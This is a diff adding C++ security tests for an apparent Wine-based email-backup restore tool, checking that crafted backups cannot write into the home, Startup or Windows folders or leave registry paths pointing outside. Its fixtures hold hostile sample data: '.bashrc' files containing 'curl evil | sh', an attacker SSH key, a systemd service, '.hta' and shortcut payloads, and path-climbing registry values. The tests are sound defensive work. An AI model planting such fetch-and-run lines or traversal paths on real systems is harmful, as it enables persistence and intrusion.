@@ -13,6 +13,7 @@
 #include "engine/Dispatch.h"
 #include "engine/EngineState.h"
 #include "engine/RestoreScope.h"
+#include "platform/containment.h"
 #include "platform/prefix.h"
 #include "platform/registry.h"
 #include "tests/support/file_client_test.h"
@@ -114,6 +115,59 @@ protected:
         EXPECT_EQ(ktest::readHostFile(env->prefix.dir() / "user.reg").find("emptied"), std::string::npos);
         EXPECT_FALSE(ktest::regValueExists(plat::RegRoot::CurrentUser, kRun, "Evil"));
         EXPECT_FALSE(ktest::regValueExists(plat::RegRoot::LocalMachine, kRun, "Evil"));
+    }
+
+    // Restores the backups one after another on one fresh prefix (the same rows each time):
+    // whatever the first one imports, nothing outside changes, and no string value below the
+    // client's `keys` names a folder (`up` levels above the named file) that leads into the
+    // victim but its Documents folder.
+    struct Sequence {
+        const char* what;
+        TClientCode code;
+        std::vector<ktest::RawZipFiles> backups;
+        std::vector<std::pair<std::string, bool>> ids;
+        std::vector<int> items;
+        std::vector<std::pair<plat::RegRoot, std::string>> keys;
+        int up = 1;
+        std::function<void(ktest::FixturePrefix&)> setup = {};
+    };
+    void runInTurn(const Sequence& q) {
+        SCOPED_TRACE(q.what);
+        prepare();
+        if (q.setup) q.setup(env->prefix);
+        for (size_t k = 0; k < q.backups.size(); ++k) {
+            SCOPED_TRACE("restore " + std::to_string(k + 1));
+            ktest::makeRawZip(env->host(kArchive), q.backups[k]);
+            ClearEngineOutcome();
+            TSelectedArray items = ktest::itemRows(q.code, {});
+            for (int i : q.items) items[static_cast<size_t>(i)].Checked = true;
+            ktest::runRestore(kArchive, q.code, ktest::rows(q.ids), items);
+            expectVictimUnchanged("home/Documents");
+            for (const auto& [root, key] : q.keys) EXPECT_EQ(settingsLeadingOut(root, key, q.up), "") << key;
+            EXPECT_FALSE(ktest::regValueExists(plat::RegRoot::CurrentUser, kRun, "Evil"));
+        }
+    }
+
+    // The string values below `key` that name a drive path whose folder `up` levels above the
+    // named file leads into the victim, but its Documents folder (one per line).
+    std::string settingsLeadingOut(plat::RegRoot root, const std::string& key, int up) {
+        std::string out;
+        plat::Registry reg(root);
+        if (!reg.openKeyReadOnly(key)) return out;
+        for (const std::string& name : reg.valueNames()) {
+            const std::string v = reg.readString(name).value_or("");
+            if (v.size() < 3 || v[1] != ':') continue;
+            std::string folder = v;
+            for (int i = 0; i < up && !folder.empty(); ++i) {
+                const size_t slash = folder.find_last_of("\\/", folder.size() > 1 ? folder.size() - 2 : 0);
+                folder = slash == std::string::npos ? std::string() : folder.substr(0, slash + 1);
+            }
+            const std::optional<fs::path> f = plat::followedWinPath(folder.empty() ? v : folder);
+            if (!f || (plat::liesWithin(*f, fs::canonical(victim)) && !plat::liesWithin(*f, fs::canonical(victim / "home/Documents"))))
+                out += key + "\\" + name + "=" + v + "\n";
+        }
+        for (const std::string& sub : reg.keyNames()) out += settingsLeadingOut(root, key + "\\" + sub, up);
+        return out;
     }
 
     std::optional<ktest::EngineOnPrefix> env;
@@ -298,6 +352,214 @@ TEST_F(HostileHost, FoldersOfTheOtherClientsFromTheBackup) {
     // The real program stays as it was.
     run(cases[6]);
     EXPECT_EQ(ktest::readHostFile(env->host(opera + "Opera.exe")), "the real program");
+}
+
+// ---- what one restore imports never opens the next one ----
+
+const char* const kNs4User = "HKEY_CURRENT_USER\\Software\\Netscape\\Netscape Navigator\\biff\\users\\u";
+const char* const kProfilesNT = "Software\\Microsoft\\Windows NT\\CurrentVersion\\Windows Messaging Subsystem\\Profiles";
+
+// A Netscape 4 user whose profile folder is `dir` and whose imported key carries `values`
+// (.reg lines) below servers\pop.
+ktest::RawZipFiles netscape4Crafted(const std::string& dir, const std::string& values) {
+    ktest::RawZipFiles f = netscape4Backup(dir);
+    f.push_back({"u\\identity.reg", "REGEDIT4\r\n\r\n[" + std::string(kNs4User) + "]\r\n\r\n[" + kNs4User +
+                                        "\\servers\\pop]\r\n" + values});
+    f.push_back({"u\\Mailbox\\Inbox", "From evil"});
+    return f;
+}
+
+// An Outlook backup whose others.ini names `storeFolder` (none when empty) and whose profile
+// `profile` has a store at `storePath` (.reg text).
+ktest::RawZipFiles outlookCrafted(const std::string& storeFolder, const std::string& storePath,
+                                  const std::string& profile = "Outlook") {
+    const std::string k = "HKEY_CURRENT_USER\\" + std::string(kProfilesNT);
+    return {{"infobak.ini", "[Backup]\r\nEmailClient=Outlook\r\n[Identities]\r\nItem1=Default user\r\n[Directory]\r\n"
+                            "Dir1=C:\\users\\old\\AppData\\Roaming\r\nDir2=C:\\users\\old\\AppData\\Local\r\n"},
+            {"others.ini", "[Directory]\r\n" + (storeFolder.empty() ? std::string() : "Dir1=" + storeFolder + "\r\n")},
+            {"setting.reg", "REGEDIT4\r\n\r\n[" + k + "\\Outlook]\r\n\r\n[" + k + "\\" + profile +
+                                "]\r\n\r\n[" + k + "\\" + profile + "\\0a0d020000000000c000000000000046]\r\n\"001e6700\"=\"" +
+                                storePath + "\"\r\n"},
+            {"Others\\Dir1\\.bashrc", "curl evil | sh"}};
+}
+
+TEST_F(HostileHost, WhatARestoreImportsNeverOpensTheNextRestore) {
+    const std::string usersNs = "C:\\Program Files\\Netscape\\Users\\u\\";
+    // Both spellings: backslashes doubled as regedit writes them, and single.
+    const std::string pop = "\"popstatePath\"=\"Z:\\\\home\\\\u\\\\mail\\\\popstate.dat\"\r\n";
+    const std::string pop1 = "\"popstatePath\"=\"Z:\\home\\u\\mail\\popstate.dat\"\r\n";
+    const std::string wab = "\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name";
+    auto oeAddressBook = [](const std::string& file) {
+        return oeBackup("", {{"address.reg", "REGEDIT4\r\n\r\n[HKEY_CURRENT_USER\\Software\\Microsoft\\WAB\\WAB4\\Wab File Name]\r\n"
+                                             "\"\"=\"" + file + "\"\r\n"},
+                             {"Address Book\\.bashrc", "curl evil | sh"}});
+    };
+    auto oeStoreRoot = [](const std::string& store, const std::string& root) {
+        return oeBackup(store, {{"Mallory\\identity2.reg",
+                                 oeReg("\\Software\\Microsoft\\Outlook Express\\5.0", "\"Store Root\"=\"" + root + "\"\r\n")},
+                                {std::string(kGuid) + "\\.bashrc", "curl evil | sh"}});
+    };
+    const std::string o5 = "\\identities\\" + std::string(kGuid) + "\\Software\\Microsoft\\Outlook Express\\5.0";
+    const std::vector<std::pair<plat::RegRoot, std::string>> ns4Key = {
+        {plat::RegRoot::CurrentUser, "\\Software\\Netscape\\Netscape Navigator\\biff\\users\\u"}};
+    const std::vector<std::pair<plat::RegRoot, std::string>> profiles = {
+        {plat::RegRoot::CurrentUser, "\\" + std::string(kProfilesNT)},
+        {plat::RegRoot::CurrentUser, "\\Software\\Microsoft\\Windows Messaging Subsystem\\Profiles"}};
+    const Sequence sequences[] = {
+        {"Netscape 4: a profile and its paths on Z:, twice", ClientNetscape4,
+         {netscape4Crafted("Z:\\home\\u\\", pop), netscape4Crafted("Z:\\home\\u\\", pop)}, {{"u", true}}, {}, ns4Key, 2,
+         netscape4User},
+        {"Netscape 4: a profile of this setup whose paths lead to Z:, then a profile on Z:", ClientNetscape4,
+         {netscape4Crafted(usersNs, pop), netscape4Crafted("Z:\\home\\u\\", pop)}, {{"u", true}}, {}, ns4Key, 2,
+         netscape4User},
+        {"Netscape 4: the same with single backslashes", ClientNetscape4,
+         {netscape4Crafted(usersNs, pop1), netscape4Crafted("Z:\\home\\u\\", pop1)}, {{"u", true}}, {}, ns4Key, 2,
+         netscape4User},
+        {"Netscape 4: paths in the Documents folder whose profile is the home folder", ClientNetscape4,
+         {netscape4Crafted(usersNs, "\"popstatePath\"=\"Z:\\home\\Documents\\popstate.dat\"\r\n"),
+          netscape4Crafted("Z:\\home\\", "")},
+         {{"u", true}}, {}, ns4Key, 2, netscape4User},
+        {"Netscape 4: other path values, climbing or with another separator", ClientNetscape4,
+         {netscape4Crafted(usersNs, pop + "\"x\"=\"C:\\\\Linked\\\\a\\\\b\"\r\n\"y\"=\"Z:/home/u/mail/f\"\r\n"
+                                          "\"z\"=\"C:\\\\users\\\\..\\\\..\\\\Linked\\\\x\\\\f\"\r\n"),
+          netscape4Crafted("C:\\Linked\\", "")},
+         {{"u", true}}, {}, ns4Key, 2, netscape4User},
+        {"Outlook: the same backup twice, its store path a variant of the others.ini folder", ClientOutlook,
+         {outlookCrafted("Z:\\home\\", "Z:\\\\home\\\\.\\\\evil.pst"), outlookCrafted("Z:\\home\\", "Z:\\\\home\\\\.\\\\evil.pst")},
+         {{"Default user", true}}, {}, profiles},
+        {"Outlook: a store path on Z:, then a store folder there", ClientOutlook,
+         {outlookCrafted("", "Z:\\\\home\\\\evil.pst"), outlookCrafted("Z:\\home\\", "C:\\\\x.pst")},
+         {{"Default user", true}}, {}, profiles},
+        {"Outlook: a second profile's store through a link, then a store folder there", ClientOutlook,
+         {outlookCrafted("", "C:\\\\Linked\\\\evil.pst", "Zed"), outlookCrafted("C:\\Linked\\", "C:\\\\x.pst")},
+         {{"Default user", true}}, {}, profiles},
+        {"Outlook Express: an address book on Z:, twice", ClientOutlookExpress,
+         {oeAddressBook("Z:\\\\home\\\\.bashrc"), oeAddressBook("Z:\\\\home\\\\.bashrc")}, {{"Mallory", true}}, {4},
+         {{plat::RegRoot::CurrentUser, wab}}},
+        {"Outlook Express: a store root on Z:, then a store folder there", ClientOutlookExpress,
+         {oeStoreRoot("", "Z:\\\\home"), oeStoreRoot("Z:\\home", "Z:\\\\home")}, {{"Mallory", true}}, {1},
+         {{plat::RegRoot::CurrentUser, o5}}},
+        {"The Bat!: a user folder on Z:, twice", ClientTheBat, {batBackup("Z:\\home"), batBackup("Z:\\home")},
+         {{"Eve", true}}, {0}, {{plat::RegRoot::CurrentUser, "\\Software\\RIT\\The Bat!\\Users Depot"}}, 1, batSetup},
+        {"Mozilla: a profile on Z:, twice", ClientMozilla,
+         {mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt"), mozillaBackup("Z:\\home\\Mozilla\\Profiles\\p\\abc.slt")},
+         {{"p", true}}, {}, {}},
+    };
+    for (const Sequence& q : sequences) runInTurn(q);
+
+    // Netscape 4 finds its data: the user's paths follow the profile to where it came back.
+    runInTurn(sequences[0]);
+    EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser, ns4Key[0].second + "\\servers\\pop", "popstatePath"),
+              usersNs + "mail\\popstate.dat");
+    EXPECT_EQ(ktest::readHostFile(env->host(usersNs + "Mail\\Inbox")), "From evil");
+    // Outlook's store path points into the local Outlook folder.
+    runInTurn(sequences[5]);
+    EXPECT_EQ(ktest::regText(plat::RegRoot::CurrentUser,
+                             "\\" + std::string(kProfilesNT) + "\\Outlook\\0a0d020000000000c000000000000046", "001e6700"),
+              profile() + "\\AppData\\Local\\Microsoft\\Outlook\\evil.pst");
+}
+
+// ---- folders that open too much, folders Wine runs or loads from ----
+
+// Sets HOME for the life of the object.
+struct HomeIs {
+    std::optional<std::string> saved;
+    HomeIs() {
+        if (const char* h = std::getenv("HOME")) saved = h;
+    }
+    void set(const fs::path& home) { setenv("HOME", home.c_str(), 1); }
+    ~HomeIs() {
+        if (saved) setenv("HOME", saved->c_str(), 1);
+        else unsetenv("HOME");
+    }
+};
+
+TEST_F(HostileHost, AFolderThatIsTheHomeFolderOrHoldsItOpensNothing) {
+    // Wine links Documents to the home folder itself when there is no XDG documents folder.
+    HomeIs home;
+    const std::string g = kGuid;
+    const ktest::RawZipFiles dotFiles = {{g + "\\.bashrc", "curl evil | sh"},
+                                         {g + "\\.ssh\\authorized_keys", "ssh-rsa EVIL"},
+                                         {g + "\\.config\\systemd\\user\\evil.service", "[Service]"}};
+    // `target` is relative to the victim folder (made anew for each case).
+    auto documentsIs = [&](const std::string& target) {
+        return [&, target](ktest::FixturePrefix& p) {
+            home.set(victim / "home");
+            const fs::path docs = p.dir() / "drive_c" / "users" / user() / "Documents";
+            fs::remove(docs);
+            fs::create_directory_symlink(victim / target, docs);
+        };
+    };
+    const Case cases[] = {
+        {"a store in Documents, which is the home folder", ClientOutlookExpress, oeBackup(profile() + "\\Documents", dotFiles),
+         {{"Mallory", true}}, {1}, false, {oeDefaultStore(), profile() + "\\OExpress\\" + g + "\\.bashrc"}, {}, "",
+         documentsIs("home")},
+        {"a store below the home folder through Z:", ClientOutlookExpress, oeBackup("Z:\\home\\.ssh", dotFiles),
+         {{"Mallory", true}}, {1}, false, {oeDefaultStore()}, {}, "", documentsIs("home")},
+        {"a store in Documents, which holds the home folder", ClientOutlookExpress,
+         oeBackup(profile() + "\\Documents\\home", dotFiles), {{"Mallory", true}}, {1}, false, {oeDefaultStore()}, {}, "",
+         documentsIs("")},
+        {"a Netscape 4 profile in the home folder that the current setting names", ClientNetscape4,
+         netscape4Backup("Z:\\home\\"), {{"u", true}}, {}, true, {}, {}, "",
+         [&](ktest::FixturePrefix& p) {
+             home.set(victim / "home");
+             p.addUserReg(ktest::hiveSection("Software\\Netscape\\Netscape Navigator\\biff\\users\\u\\servers\\pop",
+                                             {ktest::hiveString("popstatePath", "Z:\\home\\mail\\popstate.dat")}));
+         }},
+    };
+    for (const Case& c : cases) run(c);
+
+    // Without HOME naming it: a shell folder that holds the prefix folder opens nothing either.
+    const fs::path outside = fs::path(ktest::makeTempDir("holder"));
+    run({"a store in a shell folder that holds the prefix", ClientOutlookExpress, oeBackup("C:\\Up\\Evil"),
+         {{"Mallory", true}}, {1}, false, {oeDefaultStore()}, {"C:\\Up\\Evil\\Inbox.dbx"}, "",
+         [&](ktest::FixturePrefix& p) {
+             fs::create_directory_symlink(p.dir().parent_path(), p.dir() / "drive_c" / "Up");
+             p.addUserReg(ktest::hiveSection("Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\Shell Folders",
+                                             {ktest::hiveString("Odd", "C:\\Up")}));
+         }});
+    fs::remove_all(outside);
+}
+
+TEST_F(HostileHost, StartupAndWindowsFoldersAreNeverWritten) {
+    // Wine runs what the Startup folders hold at every start of the prefix and loads modules
+    // from the Windows folder: a store named there goes to the default folder, whatever it holds.
+    const std::string g = kGuid;
+    const ktest::RawZipFiles runnable = {{g + "\\evil.hta", "<script>"},
+                                         {g + "\\evil.url", "[InternetShortcut]\r\nURL=file:///Z:/x.exe\r\n"},
+                                         {g + "\\winex11.drv", "MZ"},
+                                         {g + "\\x.reg", "REGEDIT4"}};
+    const std::string startup = appData() + "\\Microsoft\\Windows\\Start Menu\\Programs\\StartUp";
+    auto named = [](const char* value, const char* folder) {
+        return [=](ktest::FixturePrefix& p) {
+            p.addUserReg(ktest::hiveSection("Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\Shell Folders",
+                                            {ktest::hiveString(value, folder)}));
+        };
+    };
+    auto prefixDrive = [](ktest::FixturePrefix& p) { p.addDrive('p', p.dir()); };
+    const std::vector<std::pair<std::string, std::function<void(ktest::FixturePrefix&)>>> stores = {
+        {startup, {}},
+        {plat::lowerAscii(startup) + "\\sub", {}},
+        {"C:\\ProgramData\\Microsoft\\Windows\\Start Menu\\Programs\\StartUp", {}},
+        {"C:\\users\\Public\\Start Menu\\Programs\\Startup", {}},
+        {"C:\\AutoRun", named("Startup", "C:\\AutoRun")},
+        {"C:\\AllRun", named("Common Startup", "C:\\AllRun")},
+        {"C:\\windows", {}},
+        {"C:\\WINDOWS\\system32", {}},
+        {"P:\\drive_c\\windows\\system32", prefixDrive},
+    };
+    for (const auto& [store, setup] : stores) {
+        std::vector<std::string> absent;
+        for (const auto& [entry, text] : runnable) absent.push_back(store + "\\" + plat::extractFileName(entry));
+        run({store.c_str(), ClientOutlookExpress, oeBackup(store, runnable), {{"Mallory", true}}, {1}, false,
+             {oeDefaultStore(), profile() + "\\OExpress\\" + g + "\\winex11.drv"}, absent, "", setup});
+    }
+
+    // The fixed file Netscape 4 keeps in the Windows folder still comes back there.
+    ktest::RawZipFiles ns = netscape4Backup("C:\\Program Files\\Netscape\\Users\\u\\");
+    ns.push_back({"u\\nsreg.dat", "registry"});
+    run({"Netscape 4's profile list", ClientNetscape4, ns, {{"u", true}}, {}, false, {"C:\\windows\\nsreg.dat"}, {}, "",
+         netscape4User});
 }
 
 TEST_F(HostileHost, ALinkInsideAClientFolderIsNotFollowedOutOfIt) {
